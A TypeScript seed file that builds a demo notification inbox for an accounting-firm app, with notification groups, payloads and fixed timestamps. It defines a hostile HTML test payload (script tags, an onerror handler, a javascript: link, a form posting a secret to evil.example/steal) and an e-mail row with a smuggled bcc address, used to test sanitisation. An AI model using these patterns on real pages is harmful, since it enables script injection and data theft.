/*
 * Builds the rows of the demo inbox. Two rounds of short specs are expanded by one shared builder,
 * then three special to-do rows and the archived ones are appended. Ids and ages follow from a
 * row's position, so the order of the specs decides which notification a fixed id opens. A group
 * table and its lookup lead from a full type name back to the filter groups. Seeded times count
 * back from one fixed instant, so they do not depend on the clock.
 */
import { BAKERY_CLIENT_ID, FOUNDATION_CLIENT_ID, LEE_FAMILY_CLIENT_ID, NORTHSHORE_CLIENT_ID } from './clients';
import { BIG_CHAT_ID } from './chats';
import { DEMO_FIRM_ID } from './firms';

/*
 * The demo inbox: every notification kind with the payload its screen shows, about sixty to do
 * and ten archived over several accounts, two of kinds the app does not know and one that it
 * cannot read. Rows name the chats, tasks and documents of the other tables by id; the reply
 * embeds their records as the platform does. Ids 63000 and up.
 */

type Json = Record<string, unknown>;

/** The groups the list filter knows, and the kinds each one holds (by their platform names). */
export const NOTIFICATION_GROUP_KINDS: Readonly<Record<string, readonly string[]>> = {
  messages: ['InfoRequestCreated', 'InfoRequestCommentCreated', 'MessageChecklistUpdated'],
  documents: ['ApprovedDocument', 'ClientUploadedDocuments', 'ClientUploadedRequestedDocuments', 'DisapprovedDocument', 'SignedDocument', 'SignatureRequest', 'ViewedDocument'],
  emails: ['Email'],
  bills: ['OverdueBills', 'PaidBills', 'RecurringInvoiceActive'],
  jobs: ['JobCreated'],
  mentions: ['NewMention'],
  new_accounts: ['ClientSignUp'],
  organizers: ['CreatedOrganizer', 'CreatedOrganizers', 'ClientUploadedDocumentsToOrganizer', 'CompletedOrganizer', 'FirmMemberUploadedDocumentsToOrganizer'],
  contracts: ['ContractSigned', 'ProposalSigned'],
  system: [
    'FailedContractCreate',
    'FailedDirectoryTemplatesApply',
    'FailedFirmMembersAssigned',
    'FailedMailboxEmailSend',
    'FailedOrganizersCreate',
    'FailedPayment',
    'FailedPaymentSubscription',
    'FailedPipelineStageActions',
    'FailedSendEmail',
    'FailedSendMessage',
    'FailedStageClientsUpdate',
    'FailedTagsAssigned',
    'RequestAccess',
    'VoidedSignatureRequest',
    'Marketplace::PaymentFailed',
    'Marketplace::FailedTemplateCopy',
    'Marketplace::PaymentSucceeded',
    'Marketplace::TemplateCopied',
  ],
  tasks: ['TaskAssigned', 'TasksAssigned', 'TaskDeadline'],
  // The platform files no kind under signatures.
  signatures: [],
};

/**
 * Puts a kind in the platform's form: 'Email' becomes 'Inbox::EmailNotification', and
 * 'Marketplace::PaymentFailed' keeps its inner prefix, as
 * 'Inbox::Marketplace::PaymentFailedNotification'. Rows and the group lookup both use this
 * function, so their names compare equal.
 */
export const notificationTypeName = (kind: string): string => `Inbox::${kind}Notification`;

/** Which groups a kind's platform name belongs to. */
export function groupsOfType(typeName: string): string[] {
  // Compares full type names, so 'Inbox::EmailNotification' gives ['emails'] while the bare
  // 'Email' matches nothing. The result is a list because a kind may stand under more than one
  // group; a type listed nowhere, such as that of PrepaymentPosted, gives an empty list.
  return Object.entries(NOTIFICATION_GROUP_KINDS)
    .filter(([, kinds]) => kinds.some((kind) => notificationTypeName(kind) === typeName))
    .map(([group]) => group);
}

/**
 * One stored notification. Absent single values are null and absent lists are empty, so `broken`
 * is the only field a reader has to test for undefined. Once a row is built, isArchived is the
 * only field the type lets change.
 */
export interface NotificationRow {
  readonly id: number;
  readonly firmId: number;
  /** The platform name, such as "Inbox::EmailNotification". */
  readonly type: string;
  isArchived: boolean;
  readonly createdAt: string;
  /**
   * rowOf sets this for chat rows and for specs marked modified, half an hour after createdAt; the
   * other rows keep null.
   */
  readonly modifiedAt: string | null;
  /**
   * Null where no single account is named, as for TaskAssigned, or for the second round's e-mail,
   * which lists its account in clientIds alone.
   */
  readonly clientId: number | null;
  /** An e-mail thread's accounts. */
  readonly clientIds: readonly number[];
  /** The payload's own keys; the referenced records below are added to it. */
  readonly payload: Json | null;
  readonly chatId: number | null;
  /**
   * Refers to the workflow tables' tasks, whose seeded ids run from 5001 to 5036; the ids used
   * here stay inside that range.
   */
  readonly taskId: number | null;
  readonly taskIds: readonly number[];
  readonly documentIds: readonly number[];
  /**
   * DisapprovedDocument and ViewedDocument fill this field, while the other rows with documents
   * use the list above. No seeded row fills both.
   */
  readonly documentId: number | null;
  /**
   * What a mention was written on. Mention rows leave clientId null and carry the account in here.
   */
  readonly entity: Json | null;
  /**
   * HTML, not plain text: the mentioned person is a span with the member's id and actor type in
   * data attributes.
   */
  readonly textWithMentions: string | null;
  /** Sent as it stands instead of a record: an entry the app cannot read. */
  readonly broken?: Json;
}

export interface NotificationTables {
  notifications: NotificationRow[];
  /**
   * Start of the ids for added rows. The last seeded id is 63110, so 63500 cannot collide with
   * one.
   */
  nextId: number;
}

/**
 * To-do ids count up from here by position. The seed makes 63 such rows, ending at 63063; from the
 * 101st on they would run into the archived ids.
 */
export const FIRST_NOTIFICATION_ID = 63001;
export const FIRST_ARCHIVED_NOTIFICATION_ID = 63101;
/** New ones from the test control. */
export const ADDED_NOTIFICATION_FIRST_ID = 63500;

/** Demo ids that journeys open: one per group. */
export const DEMO_NOTIFICATION_IDS = {
  chat: 63001,
  documents: 63004,
  signedDocument: 63008,
  email: 63010,
  invoices: 63012,
  jobs: 63014,
  mention: 63015,
  newAccounts: 63016,
  organizers: 63018,
  prepayment: 63023,
  proposals: 63024,
  system: 63033,
  tasks: 63045,
  hostileEmail: 63055,
  hostileMention: 63056,
} as const;

/**
 * Noon UTC on 20 December 2026; Date.UTC counts months from 0, so 11 is December.
 */
const BASE = Date.UTC(2026, 11, 20, 12, 0, 0);
const HOUR = 3_600_000;
/**
 * A larger number gives an older time: at(5) is 07:00 on the day of BASE. A negative one lands
 * after BASE, as when the first chat row, zero hours old, gets at(-0.5) as its modifiedAt, which
 * is 12:30.
 */
const at = (hoursBefore: number) => new Date(BASE - hoursBefore * HOUR).toISOString();

const lee = LEE_FAMILY_CLIENT_ID;
const northshore = NORTHSHORE_CLIENT_ID;
const bakery = BAKERY_CLIENT_ID;
const foundation = FOUNDATION_CLIENT_ID;
/**
 * The second round picks from this list by position, so reordering it gives the same notification
 * ids to other accounts.
 */
const ACCOUNTS = [lee, northshore, bakery, foundation, 600, 601, 602, 603] as const;

const staff = (id: number, fullName: string, actorType = 'Employee') => ({ id, actor_type: actorType, full_name: fullName });
/**
 * These two objects go into several payloads by reference. Changing one in place would show in
 * each row that holds it, and in tables built by later calls too.
 */
const OLIVIA = staff(301, 'Olivia Owens', 'Owner');
const THEO = staff(302, 'Theo Tran');
const client = (id: number, name: string) => ({ id, code: `C-${id}`, account_name: name, account_type: 'individual', mobile_avatar_path: null });
/**
 * `extra` is spread last, so it overrides the null dates: a bill made with { paid_at: at(30) } has
 * that paid_at and still a null updated_at. `kind` is a free string, which lets one seeded bill
 * carry 'something_new'.
 */
const bill = (id: number, kind: string, amount: number, extra: Json = {}) => ({ id, kind, amount, invoice_number: `INV-${id}`, created_at: at(400), updated_at: null, paid_at: null, ...extra });
/**
 * Null is passed for the account only in rows that already name it in their own clientId.
 */
const organizer = (id: number, name: string, account: Json | null) => ({ id, name, client: account });
/**
 * The id 7 is repeated as client_signup_question_id in `answer`; change both together, or the
 * answers point at a question that is not there.
 */
const question = { id: 7, title: 'How did you hear about us?', firm_id: DEMO_FIRM_ID, created_at: at(2000), updated_at: at(2000) };
const answer = (id: number, title: string, order: number) => ({ id, title, order, created_at: at(1000), updated_at: at(1000), pipeline_id: null, client_signup_question_id: 7 });

/**
 * Mixes ordinary formatting with things a mail view has to decide about: a fixed position style, a
 * web link, a mailto link and a remote image.
 */
const EMAIL_BODY =
  '<p>Hello,</p><p style="color: #1876d3; position: fixed; top: 0">Please find our <b>signed engagement letter</b> attached.</p>' +
  '<p>Details are on <a href="https://lee-family.example/engagement">our page</a> or write to <a href="mailto:grace@lee.example">Grace</a>.</p>' +
  '<p><img src="https://images.lee-family.example/logo.png" alt="Lee family logo" width="120"></p><ul><li>Engagement letter</li><li>W-9</li></ul>';

/** Everything a page could try, none of which may run or load. */
export const HOSTILE_HTML =
  '<p>Totally normal</p><script>window.__inboxHostileRan = true</script>' +
  '<img src="x" onerror="window.__inboxHostileRan = true">' +
  '<img src="http://insecure.example/pixel.png" alt="insecure">' +
  '<a href="javascript:window.__inboxHostileRan = true">click me</a>' +
  '<form action="https://evil.example/steal"><input name="q" value="secret"><button>Send</button></form>' +
  '<svg><script>window.__inboxHostileRan = true</script><circle r="4"></circle></svg>' +
  '<style>body { display: none }</style><div style="position: fixed; inset: 0; background: red">overlay</div>';

/**
 * The short form in which a row is written, holding only what differs from the defaults. rowOf
 * fills the gaps with null or empty lists and works out the type name, the times and the payload's
 * default.
 */
interface Kind {
  readonly kind: string;
  readonly clientId?: number | null;
  readonly clientIds?: readonly number[];
  /**
   * Leaving this out is not the same as null: when it is left out, rowOf chooses {} or null by the
   * row's references, while a null given here stays null.
   */
  readonly payload?: Json | null;
  readonly chatId?: number;
  readonly taskId?: number;
  readonly taskIds?: readonly number[];
  readonly documentIds?: readonly number[];
  readonly documentId?: number;
  readonly entity?: Json;
  readonly textWithMentions?: string;
  /**
   * Asks for a modifiedAt on a row without a chat; chat rows get one anyway.
   */
  readonly modified?: boolean;
}

// One row per kind in the app's order, then a second round of common kinds over other accounts.
function firstRound(): Kind[] {
  // Position fixes the id: the first entry becomes 63001, the tenth (the e-mail) 63010 and the
  // last, the 46th, 63046. DEMO_NOTIFICATION_IDS relies on this, so inserting or removing an entry
  // means moving the constants behind it, including the two for the hostile rows of the second
  // round.
  return [
    { kind: 'InfoRequestCreated', clientId: lee, chatId: BIG_CHAT_ID },
    { kind: 'InfoRequestCommentCreated', clientId: northshore, chatId: BIG_CHAT_ID + 1 },
    { kind: 'MessageChecklistUpdated', clientId: bakery, chatId: BIG_CHAT_ID + 2, payload: { actor: THEO } },
    { kind: 'ApprovedDocument', clientId: lee, documentIds: [4191, 4192] },
    { kind: 'ClientUploadedDocuments', clientId: lee, documentIds: [4191] },
    { kind: 'ClientUploadedRequestedDocuments', clientId: northshore },
    { kind: 'DisapprovedDocument', clientId: lee, documentId: 4192 },
    {
      kind: 'SignedDocument',
      clientId: lee,
      documentIds: [4191],
      payload: {
        kind: 'signed',
        signatory_user: { email: 'grace@lee.example', state: 'signed' },
        signatory_users: [
          { email: 'grace@lee.example', state: 'signed' },
          { email: 'sam@lee.example', state: 'created' },
          { email: 'kim@lee.example', state: 'signed' },
          { email: 'jo@lee.example', state: 'opted_out' },
        ],
      },
    },
    { kind: 'SignatureRequest', clientId: lee, documentIds: [4192] },
    {
      kind: 'Email',
      clientId: lee,
      clientIds: [lee, northshore],
      payload: {
        subject: 'Signed engagement letter',
        from: [{ name: 'Grace Lee', email: 'grace@lee.example' }, { name: null, email: null }],
        to: [{ email: 'olivia@norvade-demo.example' }, { email: 'office@norvade-demo.example' }],
        body: EMAIL_BODY,
        files: [
          { id: 'a1', file_name: 'Engagement letter.pdf', content_type: 'application/pdf', size: 245_760 },
          { id: 'a2', file_name: 'W-9.png', content_type: 'image/png', size: 600 },
          { id: 'a3', file_name: 'Notes.txt', content_type: 'text/plain', size: 31 },
          { id: 'a4', file_name: 'Archive.zip', content_type: 'application/zip', size: 3_250_000_000 },
        ],
      },
    },
    { kind: 'OverdueBills', clientId: northshore, payload: { bills: [bill(9001, 'overdue', 1250, { paid_at: at(10) }), bill(9002, 'unpaid', 80.5)] } },
    { kind: 'PaidBills', clientId: lee, payload: { bills: [bill(9003, 'paid', 420, { paid_at: at(30) }), bill(9004, 'pending_payment', 99.99, { updated_at: at(60) }), bill(9005, 'something_new', 10)] } },
    { kind: 'RecurringInvoiceActive', clientId: bakery },
    { kind: 'JobCreated', payload: { pipeline: { title: 'Tax season' }, jobs: [{ name: 'Individual return 2026', client: client(lee, 'Lee family') }, { name: 'Payroll review', client: client(northshore, 'Northshore Dental LLC') }] } },
    {
      kind: 'NewMention',
      payload: { type: 'message' },
      entity: { id: 4, title: 'Receipts', client: client(lee, 'Lee family'), commentor: THEO, info_request: { id: BIG_CHAT_ID, title: 'Year-end documents' } },
      textWithMentions: '<p>Could <span class="mention" data-id="301" data-actor-type="Owner">@Olivia Owens</span> check the receipts?</p>',
    },
    { kind: 'ClientSignUp', clientId: 602, payload: { question, answers: [answer(1, 'A friend', 1), answer(2, 'Search engine', 2)] } },
    { kind: 'CreatedOrganizer', clientId: lee, payload: { organizer: organizer(71, '2026 Tax organizer', client(lee, 'Lee family')), actor: OLIVIA } },
    {
      kind: 'CreatedOrganizers',
      clientId: lee,
      payload: {
        actor: OLIVIA,
        organizers_count: 5,
        organizers: [organizer(72, 'Tax organizer', client(lee, 'Lee family')), organizer(73, 'Payroll organizer', client(northshore, 'Northshore Dental LLC')), organizer(74, 'Trust organizer', client(foundation, 'Okafor Foundation'))],
      },
    },
    { kind: 'ClientUploadedDocumentsToOrganizer', clientId: lee, documentIds: [4191, 4192], payload: { organizer: organizer(71, '2026 Tax organizer', null) } },
    { kind: 'CompletedOrganizer', clientId: lee, payload: { organizer: organizer(71, '2026 Tax organizer', null) } },
    { kind: 'FirmMemberUploadedDocumentsToOrganizer', clientId: lee, documentIds: [4192] },
    { kind: 'ViewedDocument', clientId: northshore, documentId: 4191 },
    { kind: 'PrepaymentPosted', clientId: bakery, payload: { payment: { id: 3301, amount: 1500, created_at: at(50), updated_at: at(40), paid_at: at(30) } } },
    {
      kind: 'ContractSigned',
      clientId: lee,
      payload: { user_email: 'grace@lee.example', contract_name: 'Engagement letter 2026', contract_id: 11, signatures: [{ text: 'Grace Lee', email: 'grace@lee.example', signed_at: at(5) }, { email: 'sam@lee.example', signed_at: null }] },
    },
    { kind: 'ProposalSigned', clientId: northshore, payload: { user_email: 'ana@northshore.example', proposal_name: 'Bookkeeping 2027', proposal_id: 12 } },
    { kind: 'FailedContractCreate', payload: { client_ids: [lee, bakery], contract_name: 'Engagement letter 2026' } },
    { kind: 'FailedDirectoryTemplatesApply' },
    { kind: 'FailedFirmMembersAssigned' },
    { kind: 'FailedMailboxEmailSend' },
    { kind: 'FailedOrganizersCreate' },
    { kind: 'FailedPayment' },
    { kind: 'FailedPaymentSubscription' },
    {
      kind: 'FailedPipelineStageActions',
      payload: {
        pipeline: { title: 'Tax season' },
        stage: { id: 12, title: 'Preparation' },
        failed_results: [
          {
            client: client(lee, 'Lee family'),
            errors: { general: 'ignored' },
            actions: [
              { name: 'Pipeline::Stage::SendEmailAction', errors: ['No e-mail address on file'] },
              { name: 'Pipeline::Stage::CreateTaskAction', errors: { general: { message: 'Task template was deleted' } } },
              { name: 'Pipeline::Stage::ApplyTagAction', errors: ['Tag no longer exists'] },
              { name: 'Pipeline::Stage::SendMessageAction', errors: [] },
            ],
          },
          { client: null, actions: [{ name: 'Pipeline::Stage::SendEmailAction', errors: ['Unseen'] }] },
          { client: client(northshore, 'Northshore Dental LLC'), errors: 3, actions: [{ name: 'Pipeline::Stage::UpdateAccountAssigneesAction', errors: ['Assignee left the firm'] }] },
        ],
      },
    },
    { kind: 'FailedSendEmail' },
    { kind: 'FailedSendMessage', payload: { client_ids: [northshore, foundation], message_title: 'Year-end reminder' } },
    { kind: 'FailedStageClientsUpdate' },
    { kind: 'FailedTagsAssigned' },
    { kind: 'RequestAccess' },
    { kind: 'VoidedSignatureRequest' },
    { kind: 'Marketplace::PaymentFailed' },
    { kind: 'Marketplace::FailedTemplateCopy' },
    { kind: 'Marketplace::PaymentSucceeded' },
    { kind: 'Marketplace::TemplateCopied' },
    { kind: 'TaskAssigned', taskId: 5001 },
    { kind: 'TasksAssigned', taskIds: [5002, 5003, 5004] },
    { kind: 'TaskDeadline', taskId: 5005, modified: true },
  ];
}

/**
 * Gives 14 more specs. Twelve come from a cycle of four common kinds; indexes 8 and 9 are fixed
 * rows with hostile markup instead. Since 46 rows come before this round, those two get the ids
 * 63001 + 46 + 8 = 63055 and 63056, which DEMO_NOTIFICATION_IDS names.
 */
function secondRound(): Kind[] {
  const common: Kind[] = [];
  for (let i = 0; i < 14; i++) {
    // Starts at the second account and wraps round: i = 0 gives northshore, i = 7 gives lee and i
    // = 13 gives 602.
    const account = ACCOUNTS[(i + 1) % ACCOUNTS.length]!;
    if (i === 8) {
      // Besides the body, the recipient address holds a '?bcc=' part, so a view that builds a
      // mailto link from it meets that case as well.
      common.push({ kind: 'Email', clientIds: [account], payload: { subject: 'Hostile', from: [{ email: 'mallory@evil.example' }], to: [{ email: 'olivia@norvade-demo.example?bcc=all@evil.example' }], body: HOSTILE_HTML } });
      continue;
    }
    if (i === 9) {
      // A mention in an account note: the entity has a creator but no commentor and no
      // info_request, unlike the message mention of the first round.
      common.push({ kind: 'NewMention', payload: { type: 'account_note' }, entity: { client: client(lee, 'Lee family'), creator: THEO }, textWithMentions: HOSTILE_HTML });
      continue;
    }
    // All four specs are built on each pass and i % 4 takes one, so only some of the derived ids
    // appear: i = 2 gives a deadline for task 5008, and i = 3 gives bill 9103 with an amount of
    // 130.
    const kinds: Kind[] = [
      { kind: 'ClientUploadedDocuments', clientId: account, documentIds: [4191] },
      { kind: 'InfoRequestCreated', clientId: account, chatId: BIG_CHAT_ID + 3 + i },
      { kind: 'TaskDeadline', taskId: 5006 + i },
      { kind: 'PaidBills', clientId: account, payload: { bills: [bill(9100 + i, 'paid', 100 + i * 10, { paid_at: at(i) })] } },
    ];
    common.push(kinds[i % kinds.length]!);
  }
  return common;
}

/**
 * Expands a spec into a full row, its age counted back from BASE. When the spec has no payload, a
 * row that refers to a chat, task or document gets {}, an object the records can be added to, and
 * a row without references gets null: TaskAssigned for task 5001 ends with {}, FailedPayment with
 * null. An empty id list counts as a reference too, because an array is truthy.
 */
function rowOf(id: number, hoursBefore: number, spec: Kind, isArchived: boolean): NotificationRow {
  return {
    id,
    firmId: DEMO_FIRM_ID,
    type: notificationTypeName(spec.kind),
    isArchived,
    createdAt: at(hoursBefore),
    modifiedAt: spec.modified === true || spec.chatId !== undefined ? at(hoursBefore - 0.5) : null,
    clientId: spec.clientId ?? null,
    clientIds: spec.clientIds ?? [],
    payload: spec.payload === undefined ? (spec.chatId || spec.taskId || spec.taskIds || spec.documentIds || spec.documentId ? {} : null) : spec.payload,
    chatId: spec.chatId ?? null,
    taskId: spec.taskId ?? null,
    taskIds: spec.taskIds ?? [],
    documentIds: spec.documentIds ?? [],
    documentId: spec.documentId ?? null,
    entity: spec.entity ?? null,
    textWithMentions: spec.textWithMentions ?? null,
  };
}

/** One notification of a kind for an account, as the test control adds it. */
export function addedNotificationRow(id: number, kind: string, clientId: number | null, createdAt: string): NotificationRow {
  // The explicit empty payload keeps rowOf from choosing null, as the spec has no references.
  // createdAt must follow the spread, or the time worked out from BASE would win.
  return { ...rowOf(id, 0, { kind, clientId, payload: {} }, false), createdAt };
}

/**
 * Each call makes new arrays and rows, with the to-do rows first, from newest to oldest, and the
 * archived ones after them. Nothing sorts them later in here, so the order of the pushes is the
 * order of the table.
 */
export function seedNotifications(): NotificationTables {
  const todo = [...firstRound(), ...secondRound()];
  // Rows are three hours apart: the 60 specs run from id 63001 at zero hours to id 63060 at 177
  // hours.
  const rows = todo.map((spec, i) => rowOf(FIRST_NOTIFICATION_ID + i, i * 3, spec, false));
  // Kinds the app does not know and an entry it cannot read: in the list's last page, which the app shows short.
  const late = rows.length * 3;
  // `late` is 180, so these three rows, 181 to 183 hours old, are the oldest still to do.
  // rows.length is read again before each push, which continues the ids with 63061, 63062 and
  // 63063.
  rows.push(rowOf(FIRST_NOTIFICATION_ID + rows.length, late + 1, { kind: 'Marketplace::SubscriptionRenewed', clientId: lee }, false));
  rows.push(rowOf(FIRST_NOTIFICATION_ID + rows.length, late + 2, { kind: 'BrandNewFeature' }, false));
  // The row keeps a valid type, account and time, and the unreadable record travels beside them in
  // `broken`.
  rows.push({ ...rowOf(FIRST_NOTIFICATION_ID + rows.length, late + 3, { kind: 'ApprovedDocument', clientId: lee }, false), broken: { id: 'not-a-number', notification_type: 42 } });
  const archivedKinds: Kind[] = [
    { kind: 'ApprovedDocument', clientId: northshore, documentIds: [4191] },
    { kind: 'PaidBills', clientId: bakery, payload: { bills: [bill(9201, 'paid', 75, { paid_at: at(900) })] } },
    { kind: 'InfoRequestCommentCreated', clientId: lee, chatId: BIG_CHAT_ID + 4 },
    { kind: 'TaskAssigned', taskId: 5002 },
    { kind: 'ClientSignUp', clientId: 603, payload: { question, answers: [answer(3, 'Newspaper', 1)] } },
    { kind: 'CompletedOrganizer', clientId: foundation, payload: { organizer: organizer(75, 'Trust organizer', null) } },
    { kind: 'ContractSigned', clientId: northshore, payload: { autosign: true, contract_name: 'Payroll contract' } },
    { kind: 'ViewedDocument', clientId: lee, documentId: 4192 },
    { kind: 'FailedSendEmail' },
    { kind: 'OverdueBills', clientId: 601, payload: { bills: [bill(9202, 'overdue', 300)] } },
  ];
  // Ages run from 300 to 345 hours, so each archived row is older than all the to-do rows; the ids
  // run from 63101 to 63110.
  archivedKinds.forEach((spec, i) => rows.push(rowOf(FIRST_ARCHIVED_NOTIFICATION_ID + i, 300 + i * 5, spec, true)));
  return { notifications: rows, nextId: ADDED_NOTIFICATION_FIRST_ID };
}
